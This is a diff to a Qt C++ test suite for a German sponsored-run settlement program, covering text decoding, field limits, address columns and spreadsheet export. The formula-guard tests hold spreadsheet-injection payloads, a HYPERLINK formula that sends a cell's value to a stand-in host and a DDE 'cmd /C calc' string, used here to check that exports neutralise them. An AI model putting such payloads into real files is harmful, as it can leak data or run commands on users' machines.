@@ -12,9 +12,20 @@
 #include <QFile>
 #include <QMap>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QXmlStreamReader>
+
+#include <algorithm>
+#include <atomic>
+#include <chrono>
+#include <clocale>
+#include <csignal>
+#include <sys/mman.h>
+#include <sys/resource.h>
+#include <thread>
+#include <unistd.h>
 
 using namespace Qt::StringLiterals;
 using namespace sponsoring;
@@ -68,6 +79,16 @@ QString readOrError(Read read)
 QByteArray utf8(const char *text)
 {
     return QByteArray(text);
+}
+
+QByteArray utf16be(const QString &text)
+{
+    QByteArray bytes;
+    for (const QChar c : text) {
+        bytes.append(char(c.unicode() >> 8));
+        bytes.append(char(c.unicode() & 0xFF));
+    }
+    return bytes;
 }
 
 QByteArray utf16le(const QString &text)
@@ -225,7 +246,18 @@ private Q_SLOTS:
                                       << u"Größe €"_s;
         QTest::newRow("windows-1252 unassigned")
             << QByteArray("a\x81\x8D\x8F\x90\x9Dz") << u"a\uFFFD\uFFFD\uFFFD\uFFFD\uFFFDz"_s;
+        QTest::newRow("utf-8 without mark, outside the plane")
+            << QByteArray("M\xC3\xBCller \xF0\x9F\x8F\x83;\xF0\x9D\x84\x9E \xC3\x9F")
+            << u"Müller \U0001F3C3;\U0001D11E ß"_s;
+        QTest::newRow("utf-8 without mark, emoji after a long run")
+            << QByteArray(200, 'a') + "\xF0\x9F\x98\x80\xC3\xA4" << QString(200, u'a') + u"\U0001F600ä"_s;
         QTest::newRow("encoded surrogate is not utf-8") << QByteArray("\xED\xA0\x80") << u"\u00ED\u00A0\u20AC"_s;
+        QTest::newRow("encoded surrogate pair is not utf-8")
+            << QByteArray("\xC3\xA4\xED\xA0\xBD\xED\xB8\x80") << u"Ã¤\u00ED\u00A0½\u00ED¸€"_s;
+        QTest::newRow("overlong form is not utf-8") << QByteArray("\xC0\xAF\xC3\xA4") << u"À¯Ã¤"_s;
+        QTest::newRow("overlong three-byte form is not utf-8") << QByteArray("\xE0\x80\xAF") << u"à€¯"_s;
+        QTest::newRow("above U+10FFFF is not utf-8") << QByteArray("\xF4\x90\x80\x80") << u"ô\uFFFD€€"_s;
+        QTest::newRow("emoji cut short is not utf-8") << QByteArray("\xC3\xA4\xF0\x9F\x98") << u"Ã¤ðŸ˜"_s;
         QTest::newRow("utf-16 le") << QByteArray("\xFF\xFEN\0r\0", 6) << u"Nr"_s;
         QTest::newRow("utf-16 be") << QByteArray("\xFE\xFF\0N\0r", 6) << u"Nr"_s;
         QTest::newRow("utf-16 odd last byte") << QByteArray("\xFF\xFEN\0r", 5) << u"N\uFFFD"_s;
@@ -238,6 +270,28 @@ private Q_SLOTS:
         QFETCH(QByteArray, bytes);
         QFETCH(QString, text);
         QCOMPARE(DecodeListBytes(bytes), text);
+    }
+
+    // A list in UTF-8 without a mark keeps every character, those outside the Basic
+    // Multilingual Plane and the umlauts beside them, through the reader into the tables.
+    void utf8WithoutMarkRoundTrips()
+    {
+        const QByteArray participants = "Nr;Name;Vorname;Klasse\r\n"
+                                        "1;M\xC3\xBCller \xF0\x9F\x8F\x83;J\xC3\xBCrgen;5a \xF0\x9F\x9A\x80\r\n";
+        const QByteArray sponsors = "Nr;Sponsor;Betrag je Runde;Anschrift\r\n"
+                                    "1;Oma \xE2\x9D\xA4\xEF\xB8\x8F \xF0\x9F\x91\xB5;1;\"Stra\xC3\x9F"
+                                    "e 1\r\n\xF0\x9D\x95\x8F\xC3\xB6rth\"\r\n";
+        const ParticipantList p = ReadParticipantList(participants, u"t.csv"_s);
+        const SponsorList s = ReadSponsorList(sponsors, u"s.csv"_s);
+        QCOMPARE(summary(p), u"1|Müller \U0001F3C3|Jürgen|5a \U0001F680@2"_s);
+        QCOMPARE(summary(s), u"1|Oma \u2764\uFE0F \U0001F475|1,00|0,00|-|Straße 1\\n\U0001D54F\u00F6rth@2"_s);
+        LapCounts counts;
+        counts.recorded[1] = counts.counted[1] = 2;
+        const std::vector<NamedBytes> files = EncodeSettlementCsv(Settle(p, s, counts, platform::Collator("root")));
+        QVERIFY(
+            files[0].bytes.contains("1;M\xC3\xBCller \xF0\x9F\x8F\x83;J\xC3\xBCrgen;5a \xF0\x9F\x9A\x80;2;0;2,00\r\n"));
+        QVERIFY(files[1].bytes.contains("Oma \xE2\x9D\xA4\xEF\xB8\x8F \xF0\x9F\x91\xB5;\"Stra\xC3\x9F"
+                                        "e 1\n\xF0\x9D\x95\x8F\xC3\xB6rth\";1;"));
     }
 
     void participantList_data()
@@ -294,6 +348,49 @@ private Q_SLOTS:
         QTest::newRow("text after a closing quote")
             << utf8("Nr;Name\n1;\"a\" b;c\n")
             << u"Zeile 2: ''b'' steht nach dem schließenden Anführungszeichen eines Feldes."_s;
+        QTest::newRow("utf-16 le without mark")
+            << utf16le(u"Nr;Name\r\n1;Berg\r\n"_s).mid(2)
+            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
+               u"Markierung speichern."_s;
+        QTest::newRow("utf-16 be without mark")
+            << utf16be(u"Nr;Name\r\n1;Weiß\r\n"_s)
+            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
+               u"Markierung speichern."_s;
+        QTest::newRow("utf-16 le without mark, a euro sign in the first units")
+            << utf16le(u"Nr;Name;Betrag €\r\n"_s).mid(2)
+            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
+               u"Markierung speichern."_s;
+        QTest::newRow("one utf-16 character without mark")
+            << QByteArray("N\0", 2)
+            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
+               u"Markierung speichern."_s;
+        QTest::newRow("zero bytes at both halves are no utf-16")
+            << QByteArray("PK\x03\x04\x14\0\0\0\x08\0", 10) << u"Zeile 1: Die Spalte ''Nr'' fehlt."_s;
+        QTest::newRow("a zero byte in a utf-8 list is no utf-16")
+            << QByteArray("Nr;Name\n1;a\0b\n", 14) << u"1|a\0b||@2"_s;
+
+        const QString tooLong = u"Zeile 3: Der Text in Spalte \"%1\" ist zu lang (höchstens 100 Zeichen)."_s;
+        const QByteArray hundred(100, 'x');
+        const QByteArray emoji = "\xF0\x9F\x98\x80";
+        QTest::newRow("name of 100 characters")
+            << ("Nr;Name\n1;" + hundred + "\n") << u"1|%1||@2"_s.arg(QString(100, u'x'));
+        QTest::newRow("name of 100 characters outside the plane")
+            << ("Nr;Name\n1;" + emoji.repeated(100) + "\n") << u"1|%1||@2"_s.arg(u"\U0001F600"_s.repeated(100));
+        QTest::newRow("name of 101 characters") << ("Nr;Name\n1;a\n2;" + hundred + "y\n") << tooLong.arg(u"Name"_s);
+        QTest::newRow("name of 101 characters outside the plane")
+            << ("Nr;Name\n1;a\n2;" + emoji.repeated(101) + "\n") << tooLong.arg(u"Name"_s);
+        QTest::newRow("name of 101 characters with umlauts")
+            << ("Nr;Name\n1;a\n2;" + QByteArray("\xC3\xA4").repeated(101) + "\n") << tooLong.arg(u"Name"_s);
+        QTest::newRow("quoted blanks count") << ("Nr;Name\n1;a\n2;\"" + hundred + " \"\n") << tooLong.arg(u"Name"_s);
+        QTest::newRow("first name of 101 characters")
+            << ("Nr;Vorname;Name\n1;a;b\n2;" + hundred + "y;b\n") << tooLong.arg(u"Vorname"_s);
+        QTest::newRow("class of 101 characters, header in capitals")
+            << ("NR;KLASSE\n1;a\n2;" + hundred + "y\n") << tooLong.arg(u"Klasse"_s);
+        QTest::newRow("long text in a column not read")
+            << ("Nr;Bemerkung\n1;" + hundred.repeated(3) + "\n") << u"1|||@2"_s;
+        QTest::newRow("a wrong number wins over a long name")
+            << ("Nr;Name\n1;a\nx;" + hundred + "y\n")
+            << u"Zeile 3: ''x'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
         QTest::newRow("earlier line wins over a later quote error")
             << utf8("Nr;Name\nx;a\n2;\"b\n") << u"Zeile 2: ''x'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
     }
@@ -330,6 +427,39 @@ private Q_SLOTS:
             << utf8("Nr;Sponsor;Betrag je Runde\n1;a;1\n2;a;1\n1;b;2\n")
             << u"1|a|1,00|0,00|-|@2 / 2|a|1,00|0,00|-|@3 / 1|b|2,00|0,00|-|@4"_s;
 
+        const QByteArray hundred(100, 'x');
+        const QString hundredText(100, u'x');
+        const QByteArray sixLines = (hundred + "\r\n").repeated(5) + hundred;
+        const QString sixLinesText = (hundredText + u"\\n"_s).repeated(5) + hundredText;
+        QTest::newRow("sponsor of 100 characters")
+            << ("Nr;Sponsor\n1;" + hundred + "\n") << u"1|%1|0,00|0,00|-|@2"_s.arg(hundredText);
+        QTest::newRow("address of six lines of 100 characters")
+            << ("Nr;Sponsor;Anschrift\n1;a;\"" + sixLines + "\"\n") << u"1|a|0,00|0,00|-|%1@2"_s.arg(sixLinesText);
+        QTest::newRow("address of six lines and a final break")
+            << ("Nr;Sponsor;Anschrift\n1;a;\"" + sixLines + "\n\"\n") << u"1|a|0,00|0,00|-|%1\\n@2"_s.arg(sixLinesText);
+        QTest::newRow("address lines outside the plane")
+            << ("Nr;Sponsor;Anschrift\n1;a;\"" + QByteArray("\xF0\x9F\x8F\xA0").repeated(100) + "\nb\"\n")
+            << u"1|a|0,00|0,00|-|%1\\nb@2"_s.arg(u"\U0001F3E0"_s.repeated(100));
+
+        QTest::newRow("sponsor of 101 characters")
+            << ("Nr;Sponsor\n1;" + hundred + "y\n")
+            << u"Zeile 2: Der Text in Spalte \"Sponsor\" ist zu lang (höchstens 100 Zeichen)."_s;
+        QTest::newRow("address of seven lines")
+            << utf8("Nr;Sponsor;Anschrift\n1;a;\"1\n2\n3\n4\n5\n6\n7\"\n")
+            << u"Zeile 2: Die Anschrift in Spalte \"Anschrift\" hat zu viele Zeilen (höchstens 6)."_s;
+        QTest::newRow("empty lines count")
+            << utf8("Nr;Sponsor;Anschrift\n1;a;\"1\n\n\n\n\n\n7\"\n")
+            << u"Zeile 2: Die Anschrift in Spalte \"Anschrift\" hat zu viele Zeilen (höchstens 6)."_s;
+        QTest::newRow("address line of 101 characters")
+            << ("Nr;Sponsor;Anschrift\n1;a;\"Weg 1\n" + hundred + "y\"\n")
+            << u"Zeile 2: Der Text in Spalte \"Anschrift\" ist zu lang (höchstens 100 Zeichen je Zeile)."_s;
+        QTest::newRow("long address line without line breaks")
+            << ("Nr;Sponsor;Anschrift\n1;a;" + hundred.repeated(10) + "\n")
+            << u"Zeile 2: Der Text in Spalte \"Anschrift\" ist zu lang (höchstens 100 Zeichen je Zeile)."_s;
+        QTest::newRow("sponsor list in utf-16 without mark")
+            << utf16le(u"Nr;Sponsor\r\n1;a\r\n"_s).mid(2)
+            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
+               u"Markierung speichern."_s;
         QTest::newRow("missing Sponsor column")
             << utf8("\nNr;Betrag je Runde\n1;2\n") << u"Zeile 2: Die Spalte ''Sponsor'' fehlt."_s;
         QTest::newRow("Nr checked before Sponsor column")
@@ -437,7 +567,7 @@ private Q_SLOTS:
         QCOMPARE(files[0].bytes,
                  "\xEF\xBB\xBFNr;Name;Vorname;Klasse;Runden gez\xC3\xA4hlt;Runden nicht gez\xC3\xA4hlt;Betrag\r\n"_ba);
         QCOMPARE(files[1].bytes,
-                 "\xEF\xBB\xBFSponsor;Nr;Name;Vorname;Runden;Betrag je Runde;Festbetrag;H\xC3\xB6"
+                 "\xEF\xBB\xBFSponsor;Anschrift;Nr;Name;Vorname;Runden;Betrag je Runde;Festbetrag;H\xC3\xB6"
                  "chstbetrag;Betrag\r\n"_ba);
         QCOMPARE(files[2].bytes,
                  "\xEF\xBB\xBFKlasse;Teilnehmer;Runden;Runden je Teilnehmer;Betrag\r\nGesamt;0;0;0,00;0,00\r\n"_ba);
@@ -478,10 +608,13 @@ private Q_SLOTS:
         QTest::newRow("participant amount") << 1 << u"G2"_s << u"n:22"_s;
         QTest::newRow("participant without name has no cell") << 1 << u"B7"_s << QString();
         QTest::newRow("pledge sponsor with quotes") << 2 << u"A9"_s << u"s:Firma \"Schnell\""_s;
-        QTest::newRow("pledge per lap") << 2 << u"F2"_s << u"n:0.5"_s;
-        QTest::newRow("pledge cap") << 2 << u"H4"_s << u"n:10"_s;
-        QTest::newRow("pledge without cap is empty") << 2 << u"H2"_s << QString();
-        QTest::newRow("pledge amount") << 2 << u"I9"_s << u"n:2"_s;
+        QTest::newRow("pledge address after the sponsor") << 2 << u"B2"_s << u"s:Hauptstr. 1\n12345 Musterstadt"_s;
+        QTest::newRow("pledge without address has no cell") << 2 << u"B3"_s << QString();
+        QTest::newRow("pledge number after the address") << 2 << u"C3"_s << u"n:1"_s;
+        QTest::newRow("pledge per lap") << 2 << u"G2"_s << u"n:0.5"_s;
+        QTest::newRow("pledge cap") << 2 << u"I4"_s << u"n:10"_s;
+        QTest::newRow("pledge without cap is empty") << 2 << u"I2"_s << QString();
+        QTest::newRow("pledge amount") << 2 << u"J9"_s << u"n:2"_s;
         QTest::newRow("class order") << 3 << u"A2"_s << u"s:eltern"_s;
         QTest::newRow("class per participant") << 3 << u"D6"_s << u"n:4.67"_s;
         QTest::newRow("total label") << 3 << u"A8"_s << u"s:Gesamt"_s;
@@ -523,9 +656,249 @@ private Q_SLOTS:
         // An amount cell and a count cell carry different styles: the euro format and none.
         const Cells participants = sheetCells(unzipMember(archive, u"xl/worksheets/sheet1.xml"_s), strings);
         QVERIFY(participants.value(u"G2"_s).section(u'#', 1) != participants.value(u"E2"_s).section(u'#', 1));
+        // The address's lines show: its cell wraps, unlike the sponsor's beside it.
+        const Cells pledges = sheetCells(unzipMember(archive, u"xl/worksheets/sheet2.xml"_s), strings);
+        QVERIFY(styles.contains("wrapText=\"1\""));
+        QVERIFY(pledges.value(u"B2"_s).section(u'#', 1) != pledges.value(u"A2"_s).section(u'#', 1));
+    }
+
+    // Numbers in the workbook never follow the locale: under a German one the library's printf
+    // would write "0,5" and widths like "8,7109375", which spreadsheet programs refuse.
+    void workbookNumbersIgnoreLocale()
+    {
+        QTemporaryDir folder;
+        QVERIFY(folder.isValid());
+        const QString archive = folder.filePath(u"de.xlsx"_s);
+        const ParticipantList participants = LoadParticipantList(dataPath(u"teilnehmerliste.csv"_s));
+        const SponsorList sponsors = LoadSponsorList(dataPath(u"sponsorenliste.csv"_s));
+        const Settlement settlement = Settle(participants, sponsors, fixtureCounts(), platform::Collator("root"));
+        const QString result = testsupport::inChild([&]() -> QString {
+            if (!std::setlocale(LC_ALL, "de_DE.UTF-8"))
+                return u"no locale"_s;
+            StageSettlementWorkbook(settlement, archive)->commit();
+            return u"written"_s;
+        });
+        if (result == u"no locale")
+            QSKIP("the locale de_DE.UTF-8 is not generated (scripts/install-deps.sh generates it)");
+        QCOMPARE(result, u"written"_s);
+        static const QRegularExpression decimalComma(u"(?:<v>|=\")-?[0-9]+,[0-9]"_s);
+        for (int sheet = 1; sheet <= 3; ++sheet) {
+            const QString xml = QString::fromUtf8(unzipMember(archive, u"xl/worksheets/sheet%1.xml"_s.arg(sheet)));
+            QVERIFY(xml.contains(u"<sheetData>"_s));
+            const QRegularExpressionMatch match = decimalComma.match(xml);
+            QVERIFY2(!match.hasMatch(), qPrintable(match.captured()));
+        }
+        QVERIFY(unzipMember(archive, u"xl/worksheets/sheet2.xml"_s).contains("<v>0.5</v>"));
+    }
+
+    // Text a spreadsheet would run as a formula gets a leading apostrophe in the text columns of
+    // every table; number and amount columns stay as they are. The hostile text stands in every
+    // text field of the lists at once.
+    void formulaTextGuarded_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("field"); // as the CSV file holds it
+        QTest::newRow("equals") << u"=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s
+                                << u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Klick\"\")\""_s;
+        QTest::newRow("plus") << u"+cmd|' /C calc'!A0"_s << u"'+cmd|' /C calc'!A0"_s;
+        QTest::newRow("minus") << u"-2+3"_s << u"'-2+3"_s;
+        QTest::newRow("at") << u"@SUM(1+1)"_s << u"'@SUM(1+1)"_s;
+        QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
+        QTest::newRow("carriage return") << u"\r=1+1"_s << u"\"'\r=1+1\""_s;
+        QTest::newRow("formula after a blank stays") << u" =1+1"_s << u" =1+1"_s;
+        QTest::newRow("formula sign inside stays") << u"Berg-Schmidt"_s << u"Berg-Schmidt"_s;
+        QTest::newRow("apostrophe first stays") << u"'s Bäckerlädle"_s << u"'s Bäckerlädle"_s;
+        QTest::newRow("line feed first stays") << u"\n=1"_s << u"\"\n=1\""_s;
+    }
+    void formulaTextGuarded()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, field);
+        ParticipantList participants;
+        participants.participants.push_back({1, text, text, text, 2});
+        SponsorList sponsors;
+        Pledge pledge;
+        pledge.number = 1;
+        pledge.sponsor = text;
+        pledge.address = text;
+        pledge.perLap = 150;
+        pledge.line = 2;
+        sponsors.pledges.push_back(pledge);
+        LapCounts counts;
+        counts.recorded[1] = counts.counted[1] = 2;
+        const Settlement settlement = Settle(participants, sponsors, counts, platform::Collator("root"));
+        const std::vector<NamedBytes> files = EncodeSettlementCsv(settlement);
+        const auto row = [](const QString &fields) { return (fields + u"\r\n"_s).toUtf8(); };
+        QCOMPARE(files[0].bytes.mid(files[0].bytes.indexOf("\r\n") + 2), row(u"1;%1;%1;%1;2;0;3,00"_s.arg(field)));
+        QCOMPARE(files[1].bytes.mid(files[1].bytes.indexOf("\r\n") + 2),
+                 row(u"%1;%1;1;%1;%1;2;1,50;0,00;;3,00"_s.arg(field)));
+        const QByteArray classes = files[2].bytes.mid(files[2].bytes.indexOf("\r\n") + 2);
+        QVERIFY2(classes.startsWith(row(u"%1;1;2;2,00;3,00"_s.arg(field))), classes.constData());
+    }
+
+    // The workbook keeps such text as it is, in a text cell: never a formula.
+    void workbookTextIsNeverFormula()
+    {
+        const QStringList hostile{u"=HYPERLINK(\"http://x.example/\";\"Klick\")"_s, u"+cmd|' /C calc'!A0"_s,
+                                  u"@SUM(1+1)"_s, u"-1+2"_s, u"=1+1"_s};
+        ParticipantList participants;
+        participants.participants.push_back({1, hostile[0], hostile[1], hostile[2], 2});
+        SponsorList sponsors;
+        Pledge pledge;
+        pledge.number = 1;
+        pledge.sponsor = hostile[3];
+        pledge.address = hostile[4];
+        sponsors.pledges.push_back(pledge);
+        const Settlement settlement = Settle(participants, sponsors, LapCounts{}, platform::Collator("root"));
+        QTemporaryDir folder;
+        QVERIFY(folder.isValid());
+        const QString archive = folder.filePath(u"hostile.xlsx"_s);
+        StageSettlementWorkbook(settlement, archive)->commit();
+        const QStringList strings = sharedStrings(unzipMember(archive, u"xl/sharedStrings.xml"_s));
+        const QByteArray first = unzipMember(archive, u"xl/worksheets/sheet1.xml"_s);
+        const QByteArray second = unzipMember(archive, u"xl/worksheets/sheet2.xml"_s);
+        const QByteArray third = unzipMember(archive, u"xl/worksheets/sheet3.xml"_s);
+        QVERIFY(!first.isEmpty() && !second.isEmpty() && !third.isEmpty());
+        for (const QByteArray &xml : {first, second, third})
+            QVERIFY2(!xml.contains("<f>") && !xml.contains("<f "), xml.constData());
+        const Cells p = sheetCells(first, strings);
+        const Cells s = sheetCells(second, strings);
+        const Cells c = sheetCells(third, strings);
+        QCOMPARE(p.value(u"B2"_s).section(u'#', 0, 0), u"s:"_s + hostile[0]);
+        QCOMPARE(p.value(u"C2"_s).section(u'#', 0, 0), u"s:"_s + hostile[1]);
+        QCOMPARE(p.value(u"D2"_s).section(u'#', 0, 0), u"s:"_s + hostile[2]);
+        QCOMPARE(s.value(u"A2"_s).section(u'#', 0, 0), u"s:"_s + hostile[3]);
+        QCOMPARE(s.value(u"B2"_s).section(u'#', 0, 0), u"s:"_s + hostile[4]);
+        QCOMPARE(s.value(u"D2"_s).section(u'#', 0, 0), u"s:"_s + hostile[0]);
+        QCOMPARE(c.value(u"A2"_s).section(u'#', 0, 0), u"s:"_s + hostile[2]);
+    }
+
+    // A workbook that cannot be made gives our German message naming the file, and nothing else
+    // reaches standard error: libxlsxwriter prints "[ERROR] ..." lines of its own when writing
+    // its files fails. Each case runs in a child, which keeps the limits and the redirection.
+    void workbookFailures_data()
+    {
+        QTest::addColumn<QString>("fault");
+        QTest::addColumn<QString>("message"); // a regular expression for the whole message
+        QTest::newRow("target folder missing")
+            << u"folder"_s << u"Datei \"/[^\"]*/fehlt/abrechnung\\.xlsx\" kann nicht erstellt werden\\. .+"_s;
+        QTest::newRow("temporary folder missing")
+            << u"tmpdir"_s
+            << u"Die Arbeitsmappe \"/[^\"]*/abrechnung\\.xlsx\" kann nicht erstellt werden\\. Im Ordner für "
+               u"temporäre Dateien \"/[^\"]*/kein-tmp\" kann kein Ordner angelegt werden: .+"_s;
+        QTest::newRow("library's archive cut off by the file size limit")
+            << u"fsize"_s
+            << u"Die Arbeitsmappe \"/[^\"]*/abrechnung\\.xlsx\" kann nicht erstellt werden\\. Im Ordner für "
+               u"temporäre Dateien \"/[^\"]*/sponsorenlauf-[^\"/]+\" kann nicht geschrieben werden: .+"_s;
+    }
+    void workbookFailures()
+    {
+        QFETCH(QString, fault);
+        QFETCH(QString, message);
+        QTemporaryDir folder;
+        QVERIFY(folder.isValid());
+        const Settlement settlement = largeSettlement();
+        const QString result = testsupport::inChild([&]() -> QString {
+            const int captured = memfd_create("stderr", 0);
+            if (captured < 0 || dup2(captured, STDERR_FILENO) < 0)
+                return u"no capture"_s;
+            QString target = folder.filePath(u"abrechnung.xlsx"_s);
+            if (fault == u"folder") {
+                target = folder.filePath(u"fehlt/abrechnung.xlsx"_s);
+            } else if (fault == u"tmpdir") {
+                qputenv("TMPDIR", QFile::encodeName(folder.filePath(u"kein-tmp"_s)));
+            } else {
+                // The archive grows past the limit while the library packs it. Ignored, the
+                // signal turns into a failing write.
+                std::signal(SIGXFSZ, SIG_IGN);
+                const rlimit limit{4096, 4096};
+                if (setrlimit(RLIMIT_FSIZE, &limit) != 0)
+                    return u"no limit"_s;
+            }
+            QString error = u"kein Fehler"_s;
+            try {
+                StageSettlementWorkbook(settlement, target)->commit();
+            } catch (const platform::AppError &e) {
+                error = e.message();
+            }
+            QByteArray stderrText(65536, '\0');
+            const ssize_t n = pread(captured, stderrText.data(), std::size_t(stderrText.size()), 0);
+            stderrText.truncate(std::max<ssize_t>(n, 0));
+            return error + u"\n--\n"_s + QString::fromUtf8(stderrText);
+        });
+        const QString error = result.section(u"\n--\n"_s, 0, 0);
+        const QString printed = result.section(u"\n--\n"_s, 1);
+        QVERIFY2(QRegularExpression(u"\\A(?:"_s + message + u")\\z"_s).match(error).hasMatch(), qPrintable(error));
+        QCOMPARE(printed, QString());
+        QCOMPARE(testsupport::snapshot(folder.path()), QStringList());
+    }
+
+    // While the library's lines are held back, what another thread writes to standard error is
+    // passed on, each line whole and once (later than written, perhaps out of order).
+    void otherOutputPassesWhileWorkbookIsMade()
+    {
+        const Settlement settlement = largeSettlement();
+        QTemporaryDir folder;
+        QVERIFY(folder.isValid());
+        constexpr int Lines = 400;
+        const QString result = testsupport::inChild([&]() -> QString {
+            const int captured = memfd_create("stderr", 0);
+            if (captured < 0 || dup2(captured, STDERR_FILENO) < 0)
+                return u"no capture"_s;
+            std::atomic<bool> started = false;
+            std::thread other([&] {
+                for (int i = 0; i < Lines; ++i) {
+                    const QByteArray line = QByteArray::number(i) + " andere Ausgabe\n";
+                    if (write(STDERR_FILENO, line.constData(), std::size_t(line.size())) != line.size())
+                        return;
+                    started = true;
+                    std::this_thread::sleep_for(std::chrono::microseconds(500));
+                }
+            });
+            while (!started)
+                std::this_thread::yield();
+            for (int i = 0; i < 3; ++i)
+                StageSettlementWorkbook(settlement, folder.filePath(u"a.xlsx"_s))->commit();
+            other.join();
+            QByteArray text(1 << 20, '\0');
+            const ssize_t n = pread(captured, text.data(), std::size_t(text.size()), 0);
+            text.truncate(std::max<ssize_t>(n, 0));
+            return QString::fromUtf8(text);
+        });
+        QStringList lines = result.split(u'\n');
+        QCOMPARE(lines.takeLast(), QString());
+        std::sort(lines.begin(), lines.end(), [](const QString &a, const QString &b) {
+            return a.section(u' ', 0, 0).toInt() < b.section(u' ', 0, 0).toInt();
+        });
+        QStringList expected;
+        for (int i = 0; i < Lines; ++i)
+            expected.append(u"%1 andere Ausgabe"_s.arg(i));
+        QCOMPARE(lines, expected);
     }
 
 private:
+    // 3000 participants and 10,000 pledges: a workbook of many kilobytes.
+    static Settlement largeSettlement()
+    {
+        ParticipantList participants;
+        for (int n = 1; n <= 3000; ++n)
+            participants.participants.push_back(
+                {n, u"Name %1"_s.arg(n), u"Vorname %1"_s.arg(n), u"%1a"_s.arg(5 + n % 6), n + 1});
+        SponsorList sponsors;
+        for (int i = 0; i < 10000; ++i) {
+            Pledge pledge;
+            pledge.number = 1 + (i * 7) % 3000;
+            pledge.sponsor = u"Sponsor %1"_s.arg(i);
+            pledge.address = u"Weg %1\n12345 Ort"_s.arg(i);
+            pledge.perLap = 50 + i % 100;
+            sponsors.pledges.push_back(pledge);
+        }
+        LapCounts counts;
+        for (int n = 1; n <= 3000; ++n)
+            counts.recorded[n] = counts.counted[n] = n % 40;
+        return Settle(participants, sponsors, counts, platform::Collator("root"));
+    }
+
     QString workbookPath()
     {
         if (workbookFolder_.isValid() && QFile::exists(workbookFolder_.filePath(u"a.xlsx"_s)))
